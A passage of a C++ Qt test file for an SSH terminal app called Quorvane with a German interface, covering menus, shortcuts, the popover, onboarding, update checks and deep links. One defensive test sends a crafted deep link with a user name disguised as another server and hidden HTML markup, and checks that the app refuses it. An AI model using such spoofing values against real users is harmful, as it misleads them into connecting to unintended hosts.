    delegate.sessions()->showMainWindow();
    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
    QTest::mouseClick(importReviews().constFirst()->applyButton(), Qt::LeftButton);
    ASSERT_TRUE(Spin::until([&] {
        return delegate.shell()->snippets()->snippets() == QList<Snippet>{turned, separated};
    }));
    QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
}

// A damaged entry in the list of known host keys is told once, with what became of the file.
TEST(AppDelegateTest, KnownHostsNoticeIsShownOnce)
{
    ASSERT_TRUE(AppSupportPaths::ensureAppSupportDirectoryExists());
    {
        QFile known(AppSupportPaths::file(QStringLiteral("known_hosts.json")));
        ASSERT_TRUE(known.open(QIODevice::WriteOnly));
        known.write(R"({"a.example:22": "ssh-ed25519 AAAA", "b.example:22": 7})");
    }
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("knownHostsNotice")).size() == 1; }));
    Spin::wait(200); // for a second one
    ASSERT_EQ(messageBoxes(QStringLiteral("knownHostsNotice")).size(), 1);
    const QString text = messageBoxes(QStringLiteral("knownHostsNotice")).constFirst()->text();
    EXPECT_TRUE(text.contains(QStringLiteral("einen beschädigten Eintrag"))) << text.toStdString();
    EXPECT_FALSE(delegate.shell()->knownHosts()->takeNotice());
}

TEST(AppDelegateTest, SessionsMenuFollowsTheSavedProfiles)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    QMenu *menu = delegate.sessionsMenu();
    EXPECT_EQ(titles(menu), QStringList({"Befehls-Palette…", "Befehls-Verlauf…", "Fleet-Übersicht…",
                                         "Agenten-Protokolle…", "—", "Lokales Terminal", "—", "Profile verwalten…"}));
    EXPECT_EQ(item(menu, "Befehls-Palette…")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+K")));
    EXPECT_EQ(item(menu, "Lokales Terminal")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+T")));
    // Cmd-Shift-F would collide with "Suchen…" (Strg+Umschalt+F): Alt takes the place of the extra Shift.
    EXPECT_EQ(item(menu, "Fleet-Übersicht…")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+Alt+F")));

    const SSHHost digit = host(QStringLiteral("eins"), QStringLiteral("1"));
    const SSHHost capital = host(QStringLiteral("gross"), QStringLiteral("X"));
    const SSHHost none = host(QString(), std::nullopt);
    delegate.shell()->hostStore()->add(digit);
    delegate.shell()->hostStore()->add(capital);
    delegate.shell()->hostStore()->add(none);
    ASSERT_TRUE(Spin::until([&] { return menu->actions().size() == 12; }));
    EXPECT_EQ(titles(menu).mid(6), QStringList({"—", "eins", "gross", "ich@192.0.2.1", "—", "Profile verwalten…"}));
    EXPECT_EQ(item(menu, "eins")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+1")));
    EXPECT_EQ(item(menu, "gross")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+Alt+X")));
    EXPECT_TRUE(item(menu, "ich@192.0.2.1")->shortcut().isEmpty());
    EXPECT_EQ(item(menu, "eins")->data().toString(), digit.id.toString(QUuid::WithoutBraces).toUpper());

    // A renamed profile shows its new name; a deleted one is gone.
    SSHHost renamed = digit;
    renamed.name = QStringLiteral("zwei");
    delegate.shell()->hostStore()->update(renamed);
    ASSERT_TRUE(Spin::until([&] { return item(menu, "zwei") != nullptr; }));
    EXPECT_EQ(item(menu, "eins"), nullptr);
    delegate.shell()->hostStore()->remove(capital);
    ASSERT_TRUE(Spin::until([&] { return item(menu, "gross") == nullptr; }));

    // A profile item whose profile went in the meantime does nothing.
    QAction stale;
    stale.setData(capital.id.toString(QUuid::WithoutBraces).toUpper());
    delegate.openProfileAction(&stale);
    EXPECT_TRUE(delegate.shell()->tabs().isEmpty());
}

// Beyond a handful of profiles the menu lists the ones opened last, newest first, and one profile
// per quick-start key, then the ways to the rest; the recent ones are there again at the next start.
TEST(AppDelegateTest, SessionsMenuOfManyProfilesOffersTheRecentOnesAndAWayToTheRest)
{
    QList<SSHHost> hosts;
    for (int i = 0; i < 3000; ++i)
        hosts.append(host(QStringLiteral("server-%1").arg(i), std::nullopt));
    hosts[10].shortcut = QStringLiteral("a");
    hosts[20].shortcut = QStringLiteral("a"); // the same keys: the first profile keeps them
    hosts[30].shortcut = QStringLiteral("B");
    const QStringList fixed = {"Befehls-Palette…",
                               "Befehls-Verlauf…",
                               "Fleet-Übersicht…",
                               "Agenten-Protokolle…",
                               "—",
                               "Lokales Terminal",
                               "—"};
    const QStringList ways = {"Weitere Profile…", "—", "Profile verwalten…"};
    {
        AppDelegate delegate;
        delegate.applicationDidFinishLaunching();
        delegate.shell()->hostStore()->setHosts(hosts);
        QMenu *menu = delegate.sessionsMenu();
        EXPECT_EQ(titles(menu), fixed + QStringList({"server-10", "server-30"}) + ways);
        EXPECT_EQ(item(menu, "server-10")->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+A")));

        delegate.sessions()->openSSHSession(hosts[2500]);
        delegate.sessions()->openSSHSession(hosts[30]);
        const QStringList recent = fixed + QStringList({"server-30", "server-2500", "server-10"}) + ways;
        ASSERT_TRUE(Spin::until([&] { return titles(menu) == recent; })) << titles(menu).join(' ').toStdString();
        // Picking a recent profile from the menu itself selects its tab (the menu is rebuilt later).
        item(menu, "server-2500")->trigger();
        EXPECT_EQ(delegate.shell()->tabs().size(), 2);
        ASSERT_TRUE(Spin::until([&] { return titles(menu).mid(fixed.size(), 1) == QStringList({"server-2500"}); }));

        // The rest is found by typing in the palette.
        item(menu, "Weitere Profile…")->trigger();
        QWidget *palette = delegate.sessions()->window(SessionManager::WindowKind::palette);
        ASSERT_TRUE(palette);
        EXPECT_TRUE(palette->isVisible());
    }
    AppDelegate again;
    again.applicationDidFinishLaunching();
    again.shell()->hostStore()->setHosts(hosts);
    EXPECT_EQ(titles(again.sessionsMenu()), fixed + QStringList({"server-2500", "server-30", "server-10"}) + ways);
}

TEST(AppDelegateTest, FontCommandsStayBetweenNineAndTwentyEight)
{
    AppDelegate delegate;
    struct Case {
        double before;
        bool bigger;
        double after;
    };
    for (const Case &c : {Case{13, true, 14}, Case{28, true, 28}, Case{30, true, 28}, Case{13, false, 12},
                          Case{9, false, 9}, Case{5, false, 9}}) {
        delegate.shell()->setTerminalFontSize(c.before);
        c.bigger ? delegate.fontBiggerAction() : delegate.fontSmallerAction();
        EXPECT_EQ(delegate.shell()->terminalFontSize(), c.after) << c.before << (c.bigger ? " +" : " -");
    }
    // "Suchen…" with a local shell in front asks for its find bar; "Split-Ansicht" does nothing there.
    LocalSession *local = delegate.sessions()->openLocalSession();
    delegate.findAction();
    EXPECT_TRUE(local->searchVisible());
    delegate.splitAction();
}

TEST(AppDelegateTest, UtilityWindowsAreTheApplicationsOwnViews)
{
    AppDelegate delegate;
    SessionManager *sessions = delegate.sessions();
    using Kind = SessionManager::WindowKind;
    sessions->openProfilesWindow();
    sessions->openSnippetsWindow();
    sessions->toggleCommandPalette();
    sessions->toggleCommandHistory();
    ASSERT_TRUE(qobject_cast<ProfilesView *>(sessions->window(Kind::profiles)));
    EXPECT_EQ(sessions->window(Kind::profiles)->windowTitle(), QStringLiteral("Profile"));
    ASSERT_TRUE(qobject_cast<SnippetsView *>(sessions->window(Kind::snippets)));
    EXPECT_EQ(sessions->window(Kind::snippets)->windowTitle(), QStringLiteral("Snippets"));
    auto *palette = qobject_cast<CommandPaletteView *>(sessions->window(Kind::palette));
    ASSERT_TRUE(palette);
    ASSERT_TRUE(qobject_cast<CommandHistoryPaletteView *>(sessions->window(Kind::historyPalette)));

    // The palette reaches the coordinator: its local-shell entry opens one and closes the panel.
    ASSERT_EQ(palette->filtered().first().title, QStringLiteral("Lokales Terminal"));
    palette->runSelected();
    EXPECT_EQ(sessions->localSessions().size(), 1);
    EXPECT_TRUE(Spin::until([&] { return !sessions->window(Kind::palette); }));
}

TEST(AppDelegateTest, RemoteSupportOpensFromThePopoverOneWindowAtATime)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    SessionManager *sessions = delegate.sessions();
    delegate.showPopover();
    MenuBarPopover *popover = delegate.popover();
    ASSERT_TRUE(popover);
    HubRow *support = nullptr;
    for (HubRow *row : popover->findChildren<HubRow *>()) {
        if (row->title() == QStringLiteral("Remote-Support geben"))
            support = row;
    }
    ASSERT_TRUE(support);
    support->click();
    auto *window = qobject_cast<RemoteSupportView *>(sessions->window(SessionManager::WindowKind::support));
    ASSERT_TRUE(window);
    EXPECT_EQ(window->windowTitle(), QStringLiteral("Remote-Support geben"));
    EXPECT_EQ(window->size(), QSize(640, 460));
    EXPECT_TRUE(window->isVisible());
    EXPECT_FALSE(window->windowFlags() & Qt::WindowMinimizeButtonHint);
    EXPECT_FALSE(popover->isVisible());
    EXPECT_EQ(sessions->activationPolicy(), SessionManager::ActivationPolicy::regular);

    // Asked again, the open window comes forward; closed, it is forgotten and released.
    sessions->openRemoteSupportWindow();
    EXPECT_EQ(sessions->window(SessionManager::WindowKind::support), window);
    QPointer<RemoteSupportSession> session = window->session();
    window->close();
    EXPECT_TRUE(Spin::until([&] { return !session && !sessions->window(SessionManager::WindowKind::support); }));
}

TEST(AppDelegateTest, PopoverOpensOnItsPageAndCloses)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    AppState *state = delegate.appState();
    MenuBarPopover *popover = delegate.popover();

    // The first opening without an OpenAI key shows the onboarding once (the keyring has told that
    // none is stored).
    ASSERT_TRUE(Spin::until([&] { return state->apiKey()->isAbsent(); }));
    delegate.togglePopover();
    EXPECT_TRUE(popover->isVisible());
    EXPECT_TRUE(state->isPopoverShown());
    EXPECT_EQ(state->page(), PopoverPage::onboarding);
    EXPECT_TRUE(state->appSettings().hasSeenOnboarding);

    delegate.togglePopover();
    EXPECT_FALSE(popover->isVisible());
    EXPECT_FALSE(state->isPopoverShown());
    ASSERT_TRUE(Spin::until([&] { return state->page() == PopoverPage::main; }));

    // "Einstellungen / Sprache…" opens a closed popover and leaves an open one alone.
    delegate.showVoiceAction();
    EXPECT_TRUE(popover->isVisible());
    EXPECT_EQ(state->page(), PopoverPage::main);
    delegate.showVoiceAction();
    EXPECT_TRUE(popover->isVisible());

    // A session picked in the popover comes up in the main window, and the popover closes.
    LocalSession *first = delegate.sessions()->openLocalSession();
    delegate.sessions()->openLocalSession();
    // The main window came to the front and took the focus, which closes the popover: open it again
    // once that has settled.
    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == delegate.sessions()->mainWindow(); }));
    if (!popover->isVisible())
        delegate.showPopover();
    QList<HubRow *> rows;
    ASSERT_TRUE(Spin::until([&] {
        rows.clear();
        for (HubRow *row : popover->findChildren<HubRow *>())
            if (row->kind() == HubRow::Kind::local && row->isVisible())
                rows.append(row);
        return rows.size() == 2;
    }));
    rows.first()->click();
    EXPECT_EQ(delegate.sessions()->selectedSessionID(), first->id());
    EXPECT_FALSE(popover->isVisible());
    EXPECT_FALSE(state->isPopoverShown());
}

// Strg+Umschalt+V pastes through the focused terminal's own paste (its session may take images and
// files); in a text field the menu's "Einfügen" pastes as usual; plain Ctrl+V stays with the shell.
// The first launch with nothing set up opens the popover on its onboarding page, on the next turn
// of the event loop; a stored key, an installed on-device model or an onboarding seen before keep
// it closed. The main window comes up in every case.
TEST(AppDelegateTest, FirstLaunchGreetsWithTheOnboarding)
{
    SessionBus bus;
    QV_START_PEER_OR_SKIP(bus);
    enum class Setup { nothing, seenBefore, key, model };
    for (const Setup setup : {Setup::nothing, Setup::seenBefore, Setup::key, Setup::model}) {
        QFile::remove(AppState::settingsPath());
        Spin::await(KeychainService::remove(KeychainKey::openAIAPIKey));
        if (setup == Setup::key)
            Spin::await(KeychainService::save(KeychainKey::openAIAPIKey, QStringLiteral("sk-test")));
        if (setup == Setup::model) {
            const QString folder =
                LocalTranscriptionModels::engineDirectory() + QLatin1Char('/') + LocalTranscriptionModels::smallModelId;
            ASSERT_TRUE(QDir().mkpath(folder));
            QFile model(folder + QLatin1Char('/') + LocalTranscriptionModels::modelFileName);
            ASSERT_TRUE(model.open(QIODevice::WriteOnly));
            model.write(QByteArray("lmgg", 4) + QByteArray(64, '\0'));
        }
        AppDelegate delegate;
        if (setup == Setup::seenBefore)
            delegate.appState()->markOnboardingSeen();
        delegate.applicationDidFinishLaunching();
        EXPECT_FALSE(delegate.popover()->isVisible());
        ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
        QWidget *main = delegate.sessions()->mainWindow();
        QTest::qWait(300);
        // One greeting at a time: the popover waits while the tips are open.
        if (QWidget *tips = delegate.sessions()->window(SessionManager::WindowKind::tips); tips && tips->isVisible()) {
            EXPECT_FALSE(delegate.popover()->isVisible());
            tips->close();
        }
        main->activateWindow();
        ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == main; }));
        const bool greeted = setup == Setup::nothing;
        // Not while the user works in the main window: the greeting would cover its first step.
        QTest::qWait(600);
        EXPECT_FALSE(delegate.popover()->isVisible()) << int(setup);
        // The user leaves the main window.
        main->showMinimized();
        if (greeted)
            ASSERT_TRUE(Spin::until([&] { return delegate.popover()->isVisible(); }, 4000));
        else
            QTest::qWait(300);
        EXPECT_EQ(delegate.popover()->isVisible(), greeted) << int(setup);
        EXPECT_EQ(delegate.appState()->isPopoverShown(), greeted) << int(setup);
        if (greeted) {
            EXPECT_EQ(delegate.appState()->page(), PopoverPage::onboarding);
            EXPECT_EQ(delegate.popover()->findChild<QWidget *>(QStringLiteral("onboardingPage"))->isVisible(), true);
            EXPECT_TRUE(delegate.appState()->appSettings().hasSeenOnboarding);
            // Without a tray that tells where its icon is: the top-right corner of the work area.
            const QRect area = QGuiApplication::primaryScreen()->availableGeometry();
            const QRect frame = delegate.popover()->frameGeometry();
            EXPECT_EQ(frame.top(), area.top());
            EXPECT_GE(frame.right(), area.right() - 24);
            EXPECT_LE(frame.right(), area.right());
            // A panel of the tray, not an entry of the task list.
            if (QGuiApplication::platformName() == QLatin1String("xcb")) {
                EXPECT_TRUE(WindowAppearance::skipsTaskbar(delegate.popover()->windowHandle()));
            }
            // Back in the main window: another window of ours took the focus, the popover closed.
            main->showNormal();
            main->activateWindow();
            if (QGuiApplication::platformName() != QLatin1String("offscreen")) {
                EXPECT_TRUE(Spin::until([&] { return !delegate.popover()->isVisible(); }));
            }
        }
        delegate.popover()->hide();
        main->showNormal();
    }
}

// The popover is no grabbing popup: Escape closes it, a click into the main window closes it and
// counts there, and the main window's shortcuts keep working.
TEST(AppDelegateTest, PopoverLeavesTheOtherWindowsTheirKeysAndClicks)
{
    AppDelegate delegate;
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    QWidget *main = delegate.sessions()->mainWindow();
    if (QWidget *tips = delegate.sessions()->window(SessionManager::WindowKind::tips))
        tips->close();
    MenuBarPopover *popover = delegate.popover();
    // The window manager hands the new main window the focus a moment after it maps it, which closes
    // a popover opened before: open it once that has happened (again, where it came later still).
    Spin::until([&] { return QApplication::activeWindow() == main; }, 5000);
    ASSERT_TRUE(Spin::until([&] {
        if (!popover->isVisible())
            delegate.showPopover();
        return QApplication::activeWindow() == popover;
    }));
    EXPECT_EQ(QApplication::activePopupWidget(), nullptr);
    QTest::keyClick(QApplication::focusWidget() ? QApplication::focusWidget() : popover, Qt::Key_Escape);
    EXPECT_FALSE(popover->isVisible());
    EXPECT_FALSE(delegate.appState()->isPopoverShown() && popover->isVisible());

    delegate.showPopover();
    ASSERT_TRUE(popover->isVisible());
    auto *field = main->findChild<QLineEdit *>();
    QWidget *target = field && field->isVisible() ? static_cast<QWidget *>(field) : main;
    QTest::mouseClick(target, Qt::LeftButton, {}, target->rect().center());
    EXPECT_TRUE(Spin::until([&] { return !popover->isVisible(); })) << "a click into the main window closes it";
}

// The main window's gear opens the popover on its settings page, whatever page it was about to
// show, and turns an open popover to that page.
TEST(AppDelegateTest, SettingsHubOpensThePopoversSettingsPage)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    delegate.appState()->markOnboardingSeen();
    delegate.appState()->setPage(PopoverPage::onboarding);
    delegate.handleShowSettingsHub();
    EXPECT_TRUE(delegate.popover()->isVisible());
    EXPECT_EQ(delegate.appState()->page(), PopoverPage::settings);
    EXPECT_TRUE(delegate.popover()->findChild<QWidget *>(QStringLiteral("settingsPage"))->isVisible());

    delegate.appState()->setPage(PopoverPage::main);
    delegate.handleShowSettingsHub();
    EXPECT_TRUE(delegate.popover()->isVisible());
    EXPECT_EQ(delegate.appState()->page(), PopoverPage::settings);
}

// Without a tray that tells where its icon is, the popover opens at the pointer.
TEST(AppDelegateTest, PopoverOpensAtThePointerWithoutATray)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    ASSERT_EQ(delegate.statusItem(), nullptr);
    const QRect screen = QGuiApplication::primaryScreen()->availableGeometry();
    const QPoint pointer(screen.center().x() - 40, screen.top() + 60);
    QCursor::setPos(pointer);
    ASSERT_EQ(QCursor::pos(), pointer);
    delegate.showPopover();
    const QRect frame = delegate.popover()->frameGeometry();
    EXPECT_TRUE(frame.left() <= pointer.x() && pointer.x() <= frame.right()) << frame.left() << " " << frame.right();
    EXPECT_TRUE(frame.top() == pointer.y() || frame.bottom() == pointer.y()) << frame.top() << " " << frame.bottom();
}

TEST(AppDelegateTest, PasteChordReachesTheFocusedTerminal)
{
    AppDelegate delegate;
    delegate.setupMainMenu();
    MainWindowView window(delegate.shell(), delegate.sessions(), delegate.mainMenus());
    auto *terminal = new QuorvaneTerminalView;
    auto *field = new QLineEdit;
    auto *panel = new QWidget;
    auto *layout = new QVBoxLayout(panel);
    layout->addWidget(field);
    layout->addWidget(terminal);
    window.setCentralWidget(panel);
    int intercepted = 0;
    terminal->pasteInterceptor = [&] {
        ++intercepted;
        return true;
    };
    window.show();
    window.activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&window));
    QApplication::clipboard()->setText(QStringLiteral("eingefügt"));

    terminal->setFocus();
    ASSERT_TRUE(Spin::until([&] { return terminal->hasFocus(); }));
    QTest::keyClick(window.windowHandle(), Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_EQ(intercepted, 1);
    QTest::keyClick(window.windowHandle(), Qt::Key_V, Qt::ControlModifier);
    EXPECT_EQ(intercepted, 1);

    field->setFocus();
    ASSERT_TRUE(Spin::until([&] { return field->hasFocus(); }));
    QTest::keyClick(window.windowHandle(), Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_EQ(field->text(), QStringLiteral("eingefügt"));
    EXPECT_EQ(intercepted, 1);
}

TEST(AppDelegateTest, OnlyQuorvaneLinksAreTaken)
{
    AppDelegate delegate;
    QSignalSpy links(&delegate, &AppDelegate::deepLinkReceived);
    delegate.openArguments({QStringLiteral("quorvane://open?name=alpha"), QStringLiteral("Quorvane://open?name=x"),
                            QStringLiteral("https://example.org"), QStringLiteral("--verbose")});
    ASSERT_EQ(links.size(), 1);
    EXPECT_EQ(links.first().first().toUrl(), QUrl(QStringLiteral("quorvane://open?name=alpha")));
}

// Without an X11 session (here: the offscreen platform) and under Wayland nothing may be typed into
// other programs; asking marks the run as asked.
TEST(AppDelegateTest, AccessibilityTrustFollowsTheSession)
{
    EXPECT_FALSE(AccessibilityPermission::hasPromptedThisSession());
    EXPECT_FALSE(AccessibilityPermission::isTrusted(false));
    EXPECT_FALSE(AccessibilityPermission::hasPromptedThisSession());
    EXPECT_FALSE(AccessibilityPermission::explanation().isEmpty());
    qputenv("WAYLAND_DISPLAY", "wayland-0");
    EXPECT_FALSE(AccessibilityPermission::promptForTrust());
    EXPECT_EQ(AccessibilityPermission::explanation(),
              QStringLiteral("Unter Wayland kann Quorvane keine Tastendrücke an andere Programme senden."));
    qunsetenv("WAYLAND_DISPLAY");
    EXPECT_TRUE(AccessibilityPermission::hasPromptedThisSession());
}

// "Nach Updates suchen…" brings the main window and reports in its update area, which showed the
// running version before; no address is asked that is not HTTPS.
TEST(AppDelegateTest, CheckForUpdatesReportsInTheMainWindow)
{
    QSettings().setValue(QLatin1String(UpdateService::feedURLsKey),
                         QStringList{QStringLiteral("http://127.0.0.1:9/appcast.json")});
    AppDelegate delegate;
    delegate.sessions()->showMainWindow();
    auto *main = qobject_cast<MainWindowView *>(delegate.sessions()->mainWindow());
    ASSERT_TRUE(main);
    auto *area = main->bottomBar()->findChild<UpdateArea *>();
    ASSERT_TRUE(area);
    EXPECT_EQ(area->statusLabel()->text(), QStringLiteral("v%1 (Build %2)")
                                               .arg(delegate.updater()->environment().currentVersion)
                                               .arg(delegate.updater()->environment().currentBuild));
    EXPECT_TRUE(area->checkButton()->isVisibleTo(main));
    EXPECT_FALSE(area->installButton()->isVisibleTo(main));

    delegate.checkForUpdatesAction();
    ASSERT_TRUE(Spin::until([&] { return !delegate.updater()->isChecking(); }));
    EXPECT_EQ(area->statusLabel()->text(), QStringLiteral("Keine Update-Info erreichbar."));
    EXPECT_TRUE(delegate.updater()->lastError()->contains(QStringLiteral("HTTPS")));
    QSettings().remove(QLatin1String(UpdateService::feedURLsKey));
}

// A link to a saved profile opens it at once; one to a host never saved asks first and connects
// only when the user agrees; a port outside 1–65535 opens nothing. A keyring runs, so the
// application's own key can be made and the server's refusal of it is what the tab shows.
TEST(AppDelegateTest, DeepLinksToUnsavedHostsAskFirst)
{
    SessionBus bus;
    QV_START_PEER_OR_SKIP(bus);
    SshServer server;
    QV_START_PEER_OR_SKIP(server);
    AppDelegate delegate;
    const SSHHost saved = sshProfile(server, QStringLiteral("Alpha"));
    delegate.shell()->hostStore()->add(saved);
    QList<SSHHost> asked;
    bool agree = false;
    delegate.confirmDeepLinkHost = [&](const SSHHost &host) {
        asked.append(host);
        return agree;
    };
    int beeps = 0;
    delegate.sessions()->beep = [&] { ++beeps; };

    delegate.openArguments({QStringLiteral("quorvane://open?name=alpha")});
    ASSERT_EQ(delegate.shell()->tabs().size(), 1);
    EXPECT_EQ(delegate.shell()->tabs().constFirst()->host().id, saved.id);
    EXPECT_TRUE(asked.isEmpty());

    const QString adHoc = QStringLiteral("quorvane://open?host=%1&user=%2&port=%3")
                              .arg(server.host(), SshServer::user())
                              .arg(server.port());
    delegate.openArguments({adHoc});
    ASSERT_EQ(asked.size(), 1);
    EXPECT_EQ(asked.constFirst().host, server.host());
    EXPECT_EQ(asked.constFirst().port, server.port());
    EXPECT_EQ(delegate.shell()->tabs().size(), 1);
    EXPECT_EQ(beeps, 0);

    agree = true;
    delegate.openArguments({adHoc});
    ASSERT_EQ(asked.size(), 2);
    // The unsaved host has no key of ours: connecting is tried and fails with the beep, or opens a tab.
    EXPECT_TRUE(beeps == 1 || delegate.shell()->tabs().size() == 2);
    if (delegate.shell()->tabs().size() == 2) {
        // The server refuses our key: the tab says so at once, its dot turns red, it does not knock
        // again by itself, and the tab tells what to check for the application's own key.
        const std::shared_ptr<TerminalTab> tab = delegate.shell()->tabs().constLast();
        const QString refusal = QStringLiteral("Fehler: Anmeldung als „%1“ abgelehnt.").arg(SshServer::user());
        ASSERT_TRUE(Spin::until([&] { return tab->status().startsWith(refusal); }, 8000)) << tab->status().toStdString();
        ASSERT_TRUE(tab->failure().has_value());
        EXPECT_EQ(tab->failure()->kind, ConnectionFailure::Kind::login);
        EXPECT_EQ(tab->health(), SessionHealth::error);
        delegate.sessions()->setSelectedSessionID(tab->id());
        auto *main = qobject_cast<MainWindowView *>(delegate.sessions()->mainWindow());
        ASSERT_TRUE(main);
        ASSERT_TRUE(Spin::until([&] {
            return main->detail()->sessionDetail() && main->detail()->sessionDetail()->failureBar() &&
                   main->detail()->sessionDetail()->failureBar()->isVisible();
        }));
        const QPlainTextEdit *hint = main->detail()->sessionDetail()->failureBar()->hintText();
        ASSERT_TRUE(hint);
        const QString hintText = hint->toPlainText();
        EXPECT_TRUE(hintText.contains(QStringLiteral("quorvane-Schlüssel"))) << hintText.toStdString();
        EXPECT_TRUE(hintText.contains(QStringLiteral("authorized_keys")));
        const auto shown = [&] {
            for (const QLabel *label : main->bottomBar()->findChildren<QLabel *>()) {
                if (label->isVisible() && label->text().startsWith(refusal))
                    return true;
            }
            return false;
        };
        EXPECT_TRUE(Spin::until(shown, 3000)) << "the bottom bar shows the refusal";
        Spin::wait(2500); // for an attempt of its own
        EXPECT_TRUE(tab->status().startsWith(refusal)) << tab->status().toStdString();
        EXPECT_EQ(tab->health(), SessionHealth::error);
        delegate.sessions()->close(tab->id());
    }

    delegate.openArguments({QStringLiteral("quorvane://open?host=h.example&port=70000")});
    EXPECT_EQ(asked.size(), 2);
    auto *refused = delegate.sessions()->mainWindow()->findChild<QMessageBox *>(QStringLiteral("deepLinkRefused"));
    ASSERT_TRUE(refused);
    refused->close();

    // The question itself: not modal, connecting nothing until "Verbinden" is chosen.
    delegate.confirmDeepLinkHost = nullptr;
    const qsizetype tabs = delegate.shell()->tabs().size();
    delegate.openArguments({adHoc});
    auto *question =
        delegate.sessions()->mainWindow()->findChild<QMessageBox *>(QStringLiteral("deepLinkConfirmation"));
    ASSERT_TRUE(question);
    EXPECT_TRUE(question->text().contains(QStringLiteral("Server: %1\nPort: %2\nBenutzer: %3")
                                              .arg(server.host())
                                              .arg(server.port())
                                              .arg(SshServer::user())))
        << question->text().toStdString();
    question->grab().save(QDir(QStringLiteral(QV_SCREENSHOT_DIR))
                              .filePath(QStringLiteral("deep-link-question-x%1.png")
                                            .arg(qEnvironmentVariable("QT_SCALE_FACTOR", QStringLiteral("1")))));
    EXPECT_FALSE(question->isModal() && question->windowModality() == Qt::ApplicationModal);
    EXPECT_EQ(question->defaultButton()->text(), QStringLiteral("Abbrechen"));
    EXPECT_EQ(question->textFormat(), Qt::PlainText);
    question->defaultButton()->click();
    Spin::wait(50); // for a tab
    EXPECT_EQ(delegate.shell()->tabs().size(), tabs);

    // A user name dressed as another server and markup is refused, and says why as plain text.
    delegate.openArguments({QStringLiteral("quorvane://open?host=evil.example&user=git%40github.com%3A22%20"
                                           "%C3%B6ffnen%3F%3Cspan%20style%3D%22display:none%22%3E")});
    EXPECT_FALSE(delegate.sessions()->mainWindow()->findChild<QMessageBox *>(QStringLiteral("deepLinkConfirmation")));
    refused = delegate.sessions()->mainWindow()->findChild<QMessageBox *>(QStringLiteral("deepLinkRefused"));
    ASSERT_TRUE(refused);
    EXPECT_EQ(refused->textFormat(), Qt::PlainText);
    EXPECT_TRUE(refused->text().contains(QStringLiteral("Benutzer- oder Servernamen")));
    refused->close();
    EXPECT_EQ(delegate.shell()->tabs().size(), tabs);
}

// Qt's own texts are German: key names in the menus, the context menu of a text field, standard
// buttons; the fleet button's tooltip names the chord its menu item shows.
TEST(AppDelegateTest, QtTextsAreGerman)
{
    AppDelegate::installQtTranslations();
    AppDelegate::installQtTranslations();
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    auto *main = qobject_cast<MainWindowView *>(delegate.sessions()->mainWindow());
    ASSERT_TRUE(main);

    const QAction *palette = item(delegate.sessionsMenu(), "Befehls-Palette…");
    EXPECT_EQ(palette->shortcut().toString(QKeySequence::NativeText), QStringLiteral("Strg+Umschalt+K"));
    const QAction *fleet = item(delegate.sessionsMenu(), "Fleet-Übersicht…");
    const QString fleetChord = fleet->shortcut().toString(QKeySequence::NativeText);
    EXPECT_EQ(fleetChord, QStringLiteral("Strg+Alt+Umschalt+F"));
    EXPECT_EQ(main->bottomBar()->fleetButton()->toolTip(), QStringLiteral("Fleet-Übersicht (%1)").arg(fleetChord));

    // The context menu of a text field in a shown window, as the right mouse button opens it.
    QWidget window;
    auto *field = new QLineEdit(&window);
    field->setGeometry(10, 10, 200, 30);
    window.resize(240, 60);
    window.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
    QTest::mouseClick(window.windowHandle(), Qt::RightButton, {}, QPoint(50, 25));
    ASSERT_TRUE(Spin::until([] { return qobject_cast<QMenu *>(QApplication::activePopupWidget()) != nullptr; }));
    auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
    // Qt's context menu names each entry's key after a tab.
    const QStringList texts = titles(menu);
    EXPECT_TRUE(texts.contains(QStringLiteral("&Rückgängig\tStrg+Z"))) << texts.join(u'|').toStdString();
    EXPECT_TRUE(texts.contains(QStringLiteral("Einf&ügen\tStrg+V"))) << texts.join(u'|').toStdString();
    menu->close();

    QDialogButtonBox buttons(QDialogButtonBox::Cancel | QDialogButtonBox::Save);
    EXPECT_EQ(buttons.button(QDialogButtonBox::Cancel)->text(), QStringLiteral("Abbrechen"));
}

// "quorvane ausblenden" and "Minimieren" act on the application's windows, not on popups; the
// "Fenster" menu lists them. Both chords work before any menu was opened.
TEST(AppDelegateTest, HideMinimizeAndTheWindowMenu)
{
    AppDelegate delegate;
    // Not the first launch: no onboarding popup holds the keyboard.
    delegate.appState()->markOnboardingSeen();
    delegate.applicationDidFinishLaunching();
    ASSERT_TRUE(Spin::until([&] { return delegate.sessions()->mainWindow() != nullptr; }));
    QWidget *main = delegate.sessions()->mainWindow();
    QWidget *tips = delegate.sessions()->window(SessionManager::WindowKind::tips);
    ASSERT_TRUE(tips);
    main->activateWindow();
    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == main; }));

    QTest::keyClick(main->windowHandle(), Qt::Key_M, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_TRUE(Spin::until([&] { return main->isMinimized(); }));
    EXPECT_FALSE(tips->isMinimized());

    main->showNormal();
    main->activateWindow();
